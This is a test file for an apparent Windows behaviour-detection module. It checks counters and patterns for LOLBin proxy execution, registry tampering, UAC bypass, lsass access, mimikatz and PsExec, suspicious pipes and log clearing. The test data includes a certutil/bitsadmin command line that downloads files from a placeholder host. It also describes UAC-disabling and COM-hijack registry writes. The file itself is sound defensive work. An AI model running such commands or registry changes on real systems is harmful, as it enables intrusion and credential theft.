import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import {
  LOLBIN_PROXY,
  OFFENSIVE_TOOLS,
  TAMPER_REG,
  TECHNIQUE_KEYS_B5,
  lolbinPatternIds,
  tamperRegPatternIds,
  winTechniqueCounters,
  type TechniqueCounters,
} from '../../../../src/devmode/agent/features/index.ts';
import { CLASS_REGISTRATION, FAKE_SYSTEM32, SENSITIVE_SHARE_PIPE, SUSP_PIPE, UAC_SHELL_OPEN } from '../../../../src/devmode/agent/features/win_detect_b5_tables.ts';
import type { BehaviorTrace } from '../../../../src/devmode/agent/trace/index.ts';
import { LOLBIN_CASES, TAMPER_CASES } from './fixtures/pattern-rows.ts';

const SYS = 'C:\\Windows\\System32\\';
const zeros = (): TechniqueCounters => Object.fromEntries(TECHNIQUE_KEYS_B5.map((k) => [k, 0])) as TechniqueCounters;
const counts = (trace: BehaviorTrace, want: Partial<TechniqueCounters>) => assert.deepEqual(winTechniqueCounters(trace), { ...zeros(), ...want });

describe('pattern ids name the table rows in their stored order', () => {
  test('every row of both tables has a case, in row order', () => {
    assert.deepEqual(LOLBIN_CASES.map((c) => c.row), [...LOLBIN_PROXY.keys()]);
    assert.deepEqual(TAMPER_CASES.map((c) => c.row), [...TAMPER_REG.keys()]);
    assert.equal(LOLBIN_PROXY.length, 23);
    assert.equal(TAMPER_REG.length, 19);
  });
  for (const c of LOLBIN_CASES) {
    test(`lolbin_proxy#${c.row} matches its positive and not its near miss (${c.note})`, () => {
      assert.deepEqual(lolbinPatternIds(c.match), [`lolbin_proxy#${c.row}`]);
      assert.deepEqual(lolbinPatternIds(c.miss), []);
    });
  }
  for (const c of TAMPER_CASES) {
    test(`tamper_reg#${c.row} matches its positive and not its near miss (${c.note})`, () => {
      assert.deepEqual(tamperRegPatternIds(c.match), [`tamper_reg#${c.row}`]);
      assert.deepEqual(tamperRegPatternIds(c.miss), []);
    });
  }
  test('a missing or non-text command line or key gives no ids', () => {
    for (const v of [undefined, null, 42, {}]) {
      assert.deepEqual(lolbinPatternIds(v), []);
      assert.deepEqual(tamperRegPatternIds(v), []);
    }
  });
});

describe('block-5 counters', () => {
  const rundll = { name: `${SYS}rundll32.exe`, path: `${SYS}rundll32.exe`, parent: `${SYS}cmd.exe`, eid: 1 };
  const certBits = 'certutil -urlcache -f http://x.test/a a & bitsadmin /transfer j http://x.test/b b';
  const cases: [string, BehaviorTrace | undefined, Partial<TechniqueCounters>][] = [
    ['no trace at all', undefined, {}],
    ['an empty trace', {}, {}],
    ['a process start whose command line matches rows 4 and 5', { processes: [{ name: 'cmd.exe', cmdline: certBits, eid: 1 }] }, { lolbin_proxy_exec: 1 }],
    ['a remote thread whose command line reads like a proxy execution', { processes: [{ name: 'cmd.exe', cmdline: certBits, eid: 8 }] }, {}],
    ['a process without an event id, as a start', { processes: [{ name: 'cmd.exe', cmdline: certBits }] }, { lolbin_proxy_exec: 1 }],
    ['rundll32 launching a control-panel applet', { processes: [{ ...rundll, cmdline: 'rundll32.exe shell32.dll,Control_RunDLL desk.cpl' }] }, {}],
    ['rundll32 of any other kind and event', { processes: [{ ...rundll, cmdline: 'rundll32.exe x.dll,Start', eid: 7 }] }, { lolbin_nonmsi: 1 }],
    ['msiexec, which is no proxy-capable tool here', { processes: [{ name: 'msiexec.exe', cmdline: 'msiexec /i a.msi', eid: 1 }] }, {}],
    ['"mimikatz" inside a longer word', { processes: [{ name: 'notmimikatzy.exe', path: 'C:\\tools\\notmimikatzy.exe', eid: 1 }] }, {}],
    ['"mimikatz.exe"', { processes: [{ name: 'mimikatz.exe', eid: 1 }] }, { offensive_tool: 1 }],
    ['"mimikatz" between two path separators', { processes: [{ name: 'a.exe', path: 'C:\\mimikatz\\a.exe', eid: 1 }] }, { offensive_tool: 1 }],
    ['a shell under an auto-elevating program', { processes: [{ name: 'cmd.exe', parent: `${SYS}fodhelper.exe`, eid: 1 }] }, { uac_bypass: 1 }],
    ['a program run from a fake system folder', { processes: [{ name: 'x.exe', path: 'C:\\Users\\a\\AppData\\Local\\Temp\\w\\System32\\x.exe', eid: 4688 }] }, { uac_bypass: 1 }],
    ['a program from the public user folder', { processes: [{ name: 'x.exe', path: 'C:\\Users\\Public\\x.exe', eid: 1 }] }, { susp_exec_location: 1 }],
    ['an installer from the public user folder', { processes: [{ name: 'msiexec.exe', path: 'C:\\Users\\Public\\msiexec.exe', eid: 1 }] }, {}],
    ['a program straight in the Windows temp folder', { processes: [{ name: 'x.exe', path: 'C:\\Windows\\Temp\\x.exe', eid: 1 }] }, { susp_exec_location: 1 }],
    ['a program one folder below the Windows temp folder', { processes: [{ name: 'x.exe', path: 'C:\\Windows\\Temp\\sub\\x.exe', eid: 1 }] }, {}],
    ['a program run from a remote desktop client drive', { processes: [{ name: 'x.exe', path: '\\\\tsclient\\c\\x.exe', eid: 1 }] }, { susp_exec_location: 1 }],
    ['a remote-execution service', { processes: [{ name: 'PSEXESVC.exe', eid: 1 }] }, { remote_exec_service: 1, offensive_tool: 1 }],
    ['a shell under a remote-execution host', { processes: [{ name: 'powershell.exe', parent: `${SYS}wbem\\WmiPrvSE.exe`, eid: 1 }] }, { remote_exec_service: 1 }],
    ['a shell under a document reader', { processes: [{ name: 'powershell.exe', parent: 'C:\\Office\\WINWORD.EXE', eid: 1 }] }, { susp_parent_child: 1 }],
    ['a shell under an accessibility program', { processes: [{ name: 'cmd.exe', parent: `${SYS}sethc.exe`, eid: 1 }] }, { susp_parent_child: 1 }],
    ['the on-screen keyboard in a window where whoami runs', { processes: [{ name: 'osk.exe', path: `${SYS}osk.exe`, eid: 1 }, { name: 'whoami.exe', eid: 1 }] }, { susp_parent_child: 1 }],
    ['the on-screen keyboard alone', { processes: [{ name: 'osk.exe', path: `${SYS}osk.exe`, eid: 1 }] }, {}],
    ['a remote thread into lsass', { processes: [{ name: 'x.exe', path: 'C:\\tools\\x.exe', target_image: `${SYS}lsass.exe`, eid: 8 }] }, { code_injection: 1 }],
    ['a remote thread named only in its command line', { processes: [{ name: 'x.exe', path: 'C:\\tools\\x.exe', cmdline: `sysmon_8  ${SYS}lsass.exe`, eid: 8 }] }, { code_injection: 1 }],
    ['a remote thread from an exempt system process', { processes: [{ name: 'csrss.exe', target_image: `${SYS}lsass.exe`, eid: 8 }] }, {}],
    ['a remote thread from a game overlay', { processes: [{ name: 'x.exe', path: 'C:\\Steam\\x.exe', target_image: `${SYS}lsass.exe`, eid: 8 }] }, {}],
    ['a remote thread from the Downloads folder into an ordinary program', { processes: [{ name: 'x.exe', path: 'C:\\Users\\a\\Downloads\\x.exe', target_image: 'C:\\app\\y.exe', eid: 8 }] }, { code_injection: 1 }],
    ['a remote thread into itself', { processes: [{ name: 'x.exe', path: 'C:\\Users\\a\\Downloads\\x.exe', target_image: 'D:\\x.exe', eid: 8 }] }, {}],
    ['an unsigned module loaded from a user folder', { processes: [{ name: 'x.exe', loaded: 'C:\\Users\\a\\AppData\\evil.dll', signed: false, eid: 7 }] }, { code_injection: 1 }],
    ['a module with a revoked signature named in its command line', { processes: [{ name: 'x.exe', cmdline: 'sysmon_7 C:\\ProgramData\\e.dll', signature_status: 'Revoked', signed: true, eid: 7 }] }, { code_injection: 1 }],
    ['a module of unknown signature from a user folder', { processes: [{ name: 'x.exe', loaded: 'C:\\Users\\a\\evil.dll', signed: null, eid: 7 }] }, {}],
    ['a network logon over loopback with logon type "3"', { processes: [{ name: 'NtLmSsp', logon_type: '3', ip: '::1', auth_pkg: 'NTLM', eid: 4624 }] }, { loopback_net_logon: 1 }],
    ['a loopback logon whose logon type is the number 3', { processes: [{ name: 'NtLmSsp', logon_type: 3 as unknown as string, ip: '::1', auth_pkg: 'NTLM', eid: 4624 }] }, {}],
    ['a loopback logon as eid text "4624"', { processes: [{ name: 'Kerberos', logon_type: '3', ip: '127.0.0.1', eid: '4624' }] }, { loopback_net_logon: 1 }],
    ['a network logon from another address', { processes: [{ name: 'NtLmSsp', logon_type: '3', ip: '10.0.0.5', auth_pkg: 'NTLM', eid: 4624 }] }, {}],
  ];
  for (const [note, trace, want] of cases) test(`${note}: ${JSON.stringify(want)}`, () => counts(trace as BehaviorTrace, want));
});

describe('block-5 counters of files, registry, pipes, shares and audit', () => {
  const access = (image: string, granted: string, extra: object = {}) => ({ path: `${SYS}lsass.exe`, image, granted, eid: 10, ...extra });
  const reg = (key: string, value: string, image: string) => ({ key, value, image });
  const LUA = 'HKLM\\SOFTWARE\\Microsoft\\Windows\\CurrentVersion\\Policies\\System\\EnableLUA';
  const CLSID = 'HKLM\\SOFTWARE\\Classes\\CLSID\\{0A29FF9E-7F9C-4437-8B11-F424491E3931}\\InprocServer32';
  const SETTINGS = 'HKU\\S-1-5-21-1_Classes\\ms-settings\\Shell\\Open\\command';
  const cases: [string, BehaviorTrace, Partial<TechniqueCounters>][] = [
    ['a full-access open of lsass by a process explorer', { files: [access('C:\\Tools\\procexp64.exe', '0x1fffff')] }, {}],
    ['a full-access open of lsass by rundll32', { files: [access(`${SYS}rundll32.exe`, '0x1FFFFF')] }, { lsass_access_susp: 1 }],
    ['a mask written with leading zeros, compared as text', { files: [access(`${SYS}rundll32.exe`, '0x001fffff')] }, {}],
    ['an lsass access that is no process-access event', { files: [{ ...access(`${SYS}rundll32.exe`, '0x1fffff'), eid: 11 }] }, {}],
    ['a process access with an unknown frame in its call trace', { files: [access('x.exe', '0x10', { target_image: 'C:\\Windows\\explorer.exe', call_trace: 'ntdll.dll+1|UNKNOWN(0000)' })] }, { code_injection: 1 }],
    ['an EnableLUA key switched off with "0x00000000"', { registry: [reg(LUA, 'DWORD (0x00000000)', `${SYS}reg.exe`)] }, { defense_tamper_reg: 1 }],
    ['an EnableLUA key switched off with "0"', { registry: [reg(LUA, '0', `${SYS}reg.exe`)] }, { defense_tamper_reg: 1 }],
    ['an EnableLUA key written with no value', { registry: [reg(LUA, '', `${SYS}reg.exe`)] }, { defense_tamper_reg: 1 }],
    ['an EnableLUA key written with "1"', { registry: [reg(LUA, '1', `${SYS}reg.exe`)] }, {}],
    ['a COM server registered by an installer', { registry: [reg(CLSID, 'C:\\app\\x.dll', `${SYS}msiexec.exe`)] }, {}],
    ['a COM server registered by reg.exe', { registry: [reg(CLSID, 'C:\\app\\x.dll', `${SYS}reg.exe`)] }, { defense_tamper_reg: 1 }],
    ['a COM server registered by a writer in the Downloads folder', { registry: [reg(CLSID, 'x', 'C:\\Users\\a\\Downloads\\setup.exe')] }, { defense_tamper_reg: 1 }],
    ['an ms-settings handler written by a script', { registry: [reg(SETTINGS, 'C:\\x.exe', `${SYS}WindowsPowerShell\\v1.0\\powershell.exe`)] }, { defense_tamper_reg: 1, uac_bypass: 1 }],
    ['an ms-settings handler written by an ordinary program', { registry: [reg(SETTINGS, 'C:\\x.exe', 'C:\\app\\app.exe')] }, { defense_tamper_reg: 1 }],
    ['a pipe of a known implant, in the long form', { pipes: [{ pipe: '\\\\.\\pipe\\MSAgent_12ab', image: 'x.exe' }] }, { susp_pipe: 1 }],
    ['the same pipe in the event log short form', { pipes: [{ pipe: '\\MSAgent_12ab', image: 'x.exe' }] }, {}],
    ['the print spooler pipe created by spoolsv', { pipes: [{ pipe: '\\\\.\\pipe\\spoolss', image: `${SYS}spoolsv.exe` }] }, {}],
    ['the print spooler pipe created by another program', { pipes: [{ pipe: '\\\\.\\pipe\\spoolss', image: 'C:\\x\\x.exe' }] }, { susp_pipe: 1 }],
    ['a spooler pipe nested in another pipe name', { pipes: [{ pipe: '\\\\.\\pipe\\x\\pipe\\spoolss', image: 'C:\\x\\x.exe' }] }, { susp_pipe: 1 }],
    ['a share access to the SAM pipe', { network: [{ host: '10.0.0.9', port: 445, image: '\\\\*\\IPC$|samr' }] }, { sensitive_share_pipe: 1 }],
    ['a share access to the administrative share', { network: [{ host: '10.0.0.9', port: 445, image: '\\\\*\\ADMIN$|x.exe' }] }, { sensitive_share_pipe: 1 }],
    ['a share access to an ordinary share', { network: [{ host: '10.0.0.9', port: 445, image: '\\\\*\\docs|a.txt' }] }, {}],
    ['a cleared event log', { audit: [{ action: 'log_cleared', eid: 1102 }, { action: 'Log_Cleared' }] }, { log_cleared: 1 }],
  ];
  for (const [note, trace, want] of cases) test(`${note}: ${JSON.stringify(want)}`, () => counts(trace, want));
});

describe('block-5 helper patterns on hostile text', () => {
  const hostile: [RegExp, string][] = [
    [OFFENSIVE_TOOLS, 'mimikatzx'],
    [OFFENSIVE_TOOLS, 'invoke-mimikat'],
    [FAKE_SYSTEM32, '\\appdata\\local\\temp\\x'],
    [CLASS_REGISTRATION, '_classes\\appx'],
    [UAC_SHELL_OPEN, '\\software\\classes\\appxa'],
    [SUSP_PIPE, '\\pipe\\x'],
    [SENSITIVE_SHARE_PIPE, '|sam'],
  ];
  test('each scans 50,000 characters of repeated near misses in well under a second', () => {
    for (const [re, fragment] of hostile) {
      const text = fragment.repeat(Math.ceil(50_000 / fragment.length));
      const t0 = performance.now();
      assert.equal(re.test(text), false, re.source);
      assert.ok(performance.now() - t0 < 2000, re.source);
    }
  });
});
